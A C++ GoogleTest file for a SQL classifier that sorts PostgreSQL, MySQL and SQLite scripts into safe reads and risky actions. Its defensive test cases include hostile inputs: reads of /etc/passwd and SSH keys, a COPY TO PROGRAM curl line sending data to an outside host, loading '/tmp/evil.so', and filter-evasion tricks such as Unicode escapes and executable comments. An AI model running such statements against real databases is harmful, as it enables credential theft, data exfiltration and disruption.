#include "sqltext/gate.h"

#include <gtest/gtest.h>

#include "sqltext/classify.h"

namespace bexlune::sqltext {
namespace {

constexpr Flavor PG = FlavorPostgres;
constexpr Flavor My = FlavorMySQL;
constexpr Flavor Lite = FlavorSQLite;

struct ReadCase {
  Flavor flavor;
  std::string text;
  bool reads;
};

// Scripts that Classify takes for reads, and whether they may run
// unreviewed; every case here is ClassRead.
TEST(ReadsOnly, ThreeEngines) {
  const ReadCase cases[] = {
      // plain reads stay reads
      {PG, "SELECT 1", true},
      {PG, "SELECT pid, state FROM pg_stat_activity; SHOW search_path", true},
      {PG, "SELECT current_setting('search_path'), pg_backend_pid(), currval('s')", true},
      {PG, "SELECT 'pg_terminate_backend(1)', \"pg_terminate_backend\" FROM t", true},
      {PG, "SELECT pg_terminate_backend FROM t", true},
      {PG, "SELECT 1 /*!50000 INTO OUTFILE 'x' */", true},  // only a comment here
      {My, "SELECT 1 /* INTO OUTFILE 'x' */, 'GET_LOCK(1)' -- GET_LOCK('a', 1)\n", true},
      {My, "SELECT /*+ MAX_EXECUTION_TIME(1000) */ * FROM t", true},
      {My, "SELECT IS_FREE_LOCK('a'), LASTVAL(s), sleep, benchmark FROM t", true},
      {PG, "SELECT pg_sleep, pg_read_file FROM t; SELECT 'pg_ls_dir(''/'')'", true},
      {Lite, "SELECT load_extension, readfile FROM t", true},
      // executable comments are code in MySQL and MariaDB
      {My, "SELECT 1 /*!50000 INTO OUTFILE 'out.txt' */", false},
      {My, "SELECT 1 /*!INTO OUTFILE 'out.txt' */", false},
      {My, "SELECT 1 /*M!100000 INTO OUTFILE 'out.txt' */", false},
      {My, "SELECT 1 /*!50000 , GET_LOCK('a', 1) */ FROM dual", false},
      {My, "SELECT 1; SELECT 2 /*!*/", false},
      // functions that act, however their names are written
      {PG, "SELECT pg_terminate_backend(pid) FROM pg_stat_activity", false},
      {PG, "select PG_CANCEL_BACKEND (42)", false},
      {PG, "SELECT pg_catalog.pg_terminate_backend(42)", false},
      {PG, "SELECT \"pg_catalog\".\"pg_terminate_backend\"(42)", false},
      {PG, "SELECT pg_catalog . /* x */ \"pg_advisory_lock\" -- y\n (1)", false},
      {PG, "SELECT U&\"pg_terminate\\005fbackend\"(42)", false},
      {PG, "SELECT U&\"pg_terminate!005fbackend\" UESCAPE '!' (42)", false},
      {PG, "SELECT * FROM pg_try_advisory_lock(7)", false},
      {PG, "SELECT set_config('default_transaction_read_only', 'off', false)", false},
      {PG, "SELECT setval('s', 1), nextval('s')", false},
      {PG, "SELECT lo_import('/etc/passwd')", false},
      {PG, "SELECT lo_export(16384, '/tmp/x')", false},
      {PG, "SELECT * FROM dblink_exec('dbname=x', 'DROP TABLE t')", false},
      {PG, "SELECT query_to_xml('DELETE FROM t RETURNING 1', true, false, '')", false},
      {PG, "WITH a AS (SELECT 1) SELECT pg_reload_conf()", false},
      {PG, "SELECT 1; SELECT pg_rotate_logfile()", false},
      // files of the server, read
      {PG, "SELECT pg_read_file('/etc/passwd')", false},
      {PG, "SELECT pg_catalog.pg_read_file('postgresql.conf', 0, 100, true)", false},
      {PG, "SELECT encode(PG_READ_BINARY_FILE('/etc/passwd'), 'escape')", false},
      {PG, "SELECT * FROM pg_ls_dir('.') AS f", false},
      {PG, "SELECT (pg_stat_file('pg_hba.conf')).size", false},
      {PG, "SELECT * FROM pg_ls_logdir()", false},
      {PG, "SELECT \"pg_ls_waldir\"()", false},
      {PG, "SELECT pg_current_logfile()", false},
      // and sleeps that hold the session
      {PG, "SELECT pg_sleep(600)", false},
      {PG, "SELECT pg_sleep_for('1 hour')", false},
      {PG, "SELECT pg_catalog.pg_sleep_until('tomorrow')", false},
      {My, "SELECT LOAD_FILE('/etc/passwd')", false},
      {My, "select hex(load_file(0x2f6574632f706173737764))", false},
      {My, "SELECT SLEEP(600)", false},
      {My, "SELECT BENCHMARK(100000000, MD5('x'))", false},
      {My, "SELECT MASTER_POS_WAIT('log', 4)", false},
      {Lite, "SELECT readfile('/home/u/.ssh/id_ed25519')", false},
      {Lite, "SELECT name FROM fsdir('/home')", false},
      {My, "SELECT GET_LOCK('a', 10)", false},
      {My, "select `release_lock`('a'), 1", false},
      {My, "SELECT RELEASE_ALL_LOCKS()", false},
      {My, "SELECT NEXTVAL(s), SETVAL(s, 5)", false},
      {My, "SELECT NEXT VALUE FOR s", false},
      {My, "SELECT s.nextval", false},
      {My, "SELECT 1 --GET_LOCK('a', 1)", false},  // no comment without a space
      {My, "SELECT 1 # x\n, GET_LOCK('a', 1)", false},
      {Lite, "SELECT load_extension('/tmp/evil.so')", false},
      {Lite, "select [writefile]('x', 'y')", false},
      {Lite, "SELECT \"edit\"('x')", false},
      // strings whose end a server setting moves: what the lexer reads as
      // string may be code there
      {My, "SELECT 'a\\' , GET_LOCK('x', 1) -- '", false},
      {My, "SELECT \"a\\\" , GET_LOCK('x', 1) -- \"", false},
      {PG, "SELECT 'x\\', ' , pg_terminate_backend(1) --'", false},
      {PG, "SELECT E'it\\'s', $$ \\' $$, 'a\\b', 'it''s'", true},
      {My, "SELECT 'it''s', 'a\\nb', `x\\`", true},
      {Lite, "SELECT 'a\\', 'b'", true},
  };
  for (const ReadCase& c : cases) {
    ASSERT_EQ(ClassifyScript(c.flavor, c.text), ClassRead) << c.text;
    EXPECT_EQ(ReadsOnly(c.flavor, c.text), c.reads) << "flavour " << int(c.flavor) << ": " << c.text;
  }
  // What is no read for Classify stays no read.
  EXPECT_FALSE(ReadsOnly(PG, "SELECT 1; DELETE FROM t"));
  EXPECT_FALSE(ReadsOnly(My, "SELECT 1 INTO OUTFILE 'x'"));
  EXPECT_FALSE(ReadsOnly(Lite, ""));
}

TEST(ActingCall, NamesTheCallAsWritten) {
  EXPECT_EQ(ActingCall(PG, "SELECT pg_catalog.PG_Terminate_Backend(1)"), "PG_Terminate_Backend");
  EXPECT_EQ(ActingCall(PG, "SELECT \"setval\"('s', 1)"), "\"setval\"");
  EXPECT_EQ(ActingCall(PG, "SELECT U&\"x\"(1)"), "U&\"x\"");
  EXPECT_EQ(ActingCall(My, "SELECT next value for s"), "next value for");
  EXPECT_EQ(ActingCall(My, "SELECT pg_terminate_backend(1)"), "");  // each engine its own list
  EXPECT_EQ(ActingCall(Lite, "SELECT get_lock('a', 1)"), "");
  EXPECT_EQ(ActingCall(PG, "SELECT 1"), "");
}

struct WriteCase {
  Flavor flavor;
  std::string text;
  bool opaque;
  bool everyRow;
};

TEST(WriteGates, OpaqueAndEveryRow) {
  const WriteCase cases[] = {
      {PG, "DO $$ BEGIN EXECUTE 'DROP TABLE t'; END $$", true, false},
      {PG, "call refresh_all()", true, false},
      {PG, "EXECUTE p(1)", true, false},
      {PG, "EXPLAIN ANALYZE EXECUTE p(1)", true, false},
      {PG, "CREATE TABLE x AS EXECUTE p(1)", true, false},
      {My, "DO GET_LOCK('a', 1)", true, false},
      {My, "EXECUTE IMMEDIATE 'DROP TABLE t'", true, false},
      {PG, "CREATE TRIGGER g AFTER UPDATE ON t FOR EACH ROW EXECUTE FUNCTION f()", false, false},
      {PG, "PREPARE p AS DELETE FROM t", false, false},
      {PG, "DELETE FROM t", false, true},
      {PG, "delete from t where id = 1", false, false},
      {PG, "UPDATE t SET a = 1", false, true},
      {PG, "UPDATE t SET a = (SELECT b FROM u WHERE u.id = 1)", false, true},
      {PG, "UPDATE t SET a = u.b FROM (SELECT * FROM u WHERE c) u", false, true},
      {PG, "UPDATE t SET a = 1 WHERE id IN (SELECT id FROM u)", false, false},
      {PG, "UPDATE t SET \"where\" = 'where'", false, true},
      {PG, "WITH gone AS (DELETE FROM t RETURNING *) SELECT * FROM gone WHERE true", false, true},
      {PG, "WITH s AS (SELECT 1 WHERE true) UPDATE t SET a = 1", false, true},
      {PG, "WITH s AS (SELECT 1) UPDATE t SET a = 1 WHERE a = 0", false, false},
      {PG, "EXPLAIN ANALYZE DELETE FROM t", false, true},
      {PG, "EXPLAIN (ANALYZE) UPDATE t SET a = 1 WHERE a = 2", false, false},
      {PG, "(DELETE FROM t)", false, true},
      {PG, "INSERT INTO t VALUES (1) ON CONFLICT (id) DO UPDATE SET a = 2", false, false},
      {PG, "SELECT * FROM t FOR NO KEY UPDATE", false, false},
      {PG, "CREATE TRIGGER g BEFORE DELETE ON t EXECUTE FUNCTION f()", false, false},
      {My, "INSERT INTO t VALUES (1) ON DUPLICATE KEY UPDATE a = 2", false, false},
      {My, "DELETE FROM t LIMIT 10", false, true},
      {My, "UPDATE t JOIN u ON t.id = u.id SET t.a = u.a", false, true},
      {My, "ANALYZE DELETE FROM t", false, true},
      {Lite, "UPDATE OR REPLACE t SET a = 1", false, true},
      {Lite, "DELETE FROM t WHERE rowid = 3", false, false},
      {Lite, "INSERT INTO t SELECT * FROM u", false, false},
  };
  for (const WriteCase& c : cases) {
    EXPECT_EQ(Opaque(c.flavor, c.text), c.opaque) << "flavour " << int(c.flavor) << ": " << c.text;
    EXPECT_EQ(EveryRow(c.flavor, c.text), c.everyRow) << "flavour " << int(c.flavor) << ": " << c.text;
  }
}

struct GateCase {
  Flavor flavor;
  std::string text;
  // Which of the gates below hold: C ConstantWhere, G Grants, T
  // CreatesTrigger, R Renames, H HostFiles.
  std::string gates;
};

TEST(WriteGates, ConstantWhereGrantsTriggersRenamesAndHostFiles) {
  const GateCase cases[] = {
      // a WHERE that names no column is the same for every row
      {PG, "UPDATE t SET a = 1 WHERE 1 = 1", "C"},
      {PG, "DELETE FROM t WHERE true", "C"},
      {PG, "delete from t where TRUE returning *", "C"},
      {PG, "DELETE FROM t WHERE NOT false", "C"},
      {PG, "UPDATE t SET a = 1 WHERE 'x' = 'x'", "C"},
      {PG, "UPDATE t SET a = 1 WHERE (1 = 1)", "C"},
      {PG, "UPDATE t SET a = 1 WHERE id = 3 OR 1 = 1", "C"},
      {PG, "UPDATE t SET a = 1 WHERE (id = 3 OR (2 > 1))", "C"},
      {PG, "UPDATE t SET a = 1 WHERE now() > DATE '2000-01-01'", "C"},
      {PG, "UPDATE t SET a = 1 WHERE 1::boolean IS NOT NULL", "C"},
      {PG, "UPDATE t SET a = 1 WHERE current_user = 'me'", "C"},
      {PG, "DELETE FROM t WHERE $1", "C"},
      {PG, "WITH d AS (DELETE FROM t WHERE 1 = 1 RETURNING *) SELECT count(*) FROM d", "C"},
      {PG, "EXPLAIN ANALYZE UPDATE t SET a = 1 WHERE true", "C"},
      {My, "UPDATE t SET a = 1 WHERE 1", "C"},
      {My, "DELETE FROM t WHERE 1 LIMIT 10", "C"},
      {My, "DELETE FROM t WHERE id = 3 || 1", "C"},
      {My, "UPDATE t SET a = 1 WHERE @x = @x", "C"},
      {Lite, "DELETE FROM t WHERE 1", "C"},
      {Lite, "UPDATE t SET a = 1 WHERE 1 IN (1, 2)", "C"},
      // a WHERE that names a column, on its own or in every branch
      {PG, "UPDATE t SET a = 1 WHERE id = 1", ""},
      {PG, "UPDATE t SET a = 1 WHERE id = 1 AND 1 = 1", ""},
      {PG, "UPDATE t SET a = 1 WHERE (id = 1 OR id = 2) AND true", ""},
      {PG, "UPDATE t SET a = 1 WHERE \"id\" = 1", ""},
      {PG, "DELETE FROM t WHERE t.id IN (SELECT 1)", ""},
      {PG, "UPDATE t SET a = (SELECT 1 WHERE true) WHERE id = 2", ""},
      {PG, "SELECT * FROM t WHERE true", ""},
      {PG, "WITH s AS (SELECT 1 WHERE true) DELETE FROM t WHERE id = 4", ""},
      {My, "DELETE FROM t WHERE `id` = 1 || `id` = 2", ""},
      {PG, "DELETE FROM t WHERE a || 'x' = 'bx'", ""},
      {Lite, "DELETE FROM t WHERE rowid = 1", ""},
      // privileges, users and roles
      {PG, "GRANT ALL ON t TO PUBLIC", "G"},
      {PG, "revoke select on t from u", "G"},
      {PG, "CREATE ROLE r LOGIN PASSWORD 'p'", "G"},
      {PG, "ALTER USER u PASSWORD 'p'", "G"},
      {PG, "ALTER DEFAULT PRIVILEGES GRANT SELECT ON TABLES TO u", "G"},
      {PG, "SET ROLE postgres", "G"},
      {PG, "SET SESSION AUTHORIZATION postgres", "G"},
      {My, "CREATE USER IF NOT EXISTS 'u'@'%' IDENTIFIED BY 'p'", "G"},
      {My, "RENAME USER 'a'@'%' TO 'b'@'%'", "GR"},
      {My, "SET PASSWORD FOR 'u'@'%' = PASSWORD('p')", "G"},
      {My, "CREATE TABLE user_log (user text)", ""},
      {PG, "SET search_path = app, public", ""},
      // triggers, rules and events
      {PG, "CREATE TRIGGER g AFTER UPDATE ON t FOR EACH ROW EXECUTE FUNCTION f()", "T"},
      {PG, "CREATE OR REPLACE CONSTRAINT TRIGGER g AFTER INSERT ON t FOR EACH ROW EXECUTE FUNCTION f()", "T"},
      {PG, "CREATE EVENT TRIGGER g ON ddl_command_start EXECUTE FUNCTION f()", "T"},
      {PG, "CREATE RULE r AS ON INSERT TO t DO INSTEAD NOTHING", "T"},
      {My, "CREATE DEFINER = `root`@`localhost` TRIGGER g BEFORE INSERT ON t FOR EACH ROW SET NEW.a = 1", "T"},
      {My, "CREATE EVENT e ON SCHEDULE EVERY 1 HOUR DO DELETE FROM t", "T"},
      {Lite, "CREATE TEMP TRIGGER IF NOT EXISTS g AFTER DELETE ON t BEGIN SELECT 1; END", "T"},
      {PG, "CREATE TABLE trigger_events (event text, rule text)", ""},
      {My, "CREATE FUNCTION trigger_count() RETURNS INT RETURN 1", ""},
      // renames
      {PG, "ALTER TABLE t RENAME TO u", "R"},
      {PG, "ALTER TABLE t RENAME COLUMN a TO b", "R"},
      {PG, "ALTER INDEX i RENAME TO j", "R"},
      {My, "RENAME TABLE t TO u", "R"},
      {My, "ALTER TABLE t CHANGE COLUMN a b INT", "R"},
      {Lite, "ALTER TABLE t RENAME COLUMN a TO b", "R"},
      {PG, "ALTER TABLE t ADD COLUMN renamed_at timestamptz", ""},
      {PG, "ALTER TABLE t ADD CHECK (a IN ('rename'))", ""},
      // programs and files of the host
      {PG, "COPY t TO PROGRAM 'curl -d @- http://x'", "H"},
      {PG, "copy (SELECT 1) to program 'sh'", "H"},
      {PG, "COPY t FROM '/etc/passwd'", "H"},
      {PG, "COPY t FROM STDIN", ""},
      {My, "SELECT * FROM t INTO OUTFILE '/tmp/x'", "H"},
      {My, "SELECT a INTO DUMPFILE '/tmp/x' FROM t", "H"},
      {My, "LOAD DATA INFILE '/etc/passwd' INTO TABLE t", "H"},
      {My, "LOAD DATA LOCAL INFILE '/home/u/.ssh/id_rsa' INTO TABLE t", "H"},
      {Lite, "ATTACH DATABASE '/tmp/x.db' AS x", "H"},
      {Lite, "VACUUM INTO '/tmp/copy.db'", "H"},
      {Lite, "VACUUM", ""},
      {PG, "INSERT INTO t VALUES (1)", ""},
  };
  for (const GateCase& c : cases) {
    SCOPED_TRACE(testing::Message() << "flavour " << int(c.flavor) << ": " << c.text);
    auto has = [&](char g) { return c.gates.find(g) != std::string::npos; };
    EXPECT_EQ(ConstantWhere(c.flavor, c.text), has('C'));
    EXPECT_EQ(Grants(c.flavor, c.text), has('G'));
    EXPECT_EQ(CreatesTrigger(c.flavor, c.text), has('T'));
    EXPECT_EQ(Renames(c.flavor, c.text), has('R'));
    EXPECT_EQ(HostFiles(c.flavor, c.text), has('H'));
  }
}

TEST(HasExecutableComment, OnlyMySQL) {
  EXPECT_TRUE(HasExecutableComment(My, "UPDATE t SET a = 1 /*!, b = 2 */ WHERE id = 1"));
  EXPECT_TRUE(HasExecutableComment(My, "/*m!100000 SELECT 1 */"));
  EXPECT_FALSE(HasExecutableComment(My, "SELECT '/*!x*/' /* ! */"));
  EXPECT_FALSE(HasExecutableComment(PG, "SELECT 1 /*!50000 INTO OUTFILE 'x' */"));
  EXPECT_FALSE(HasExecutableComment(Lite, "SELECT 1 /*!50000 x */"));
}

}  // namespace
}  // namespace bexlune::sqltext
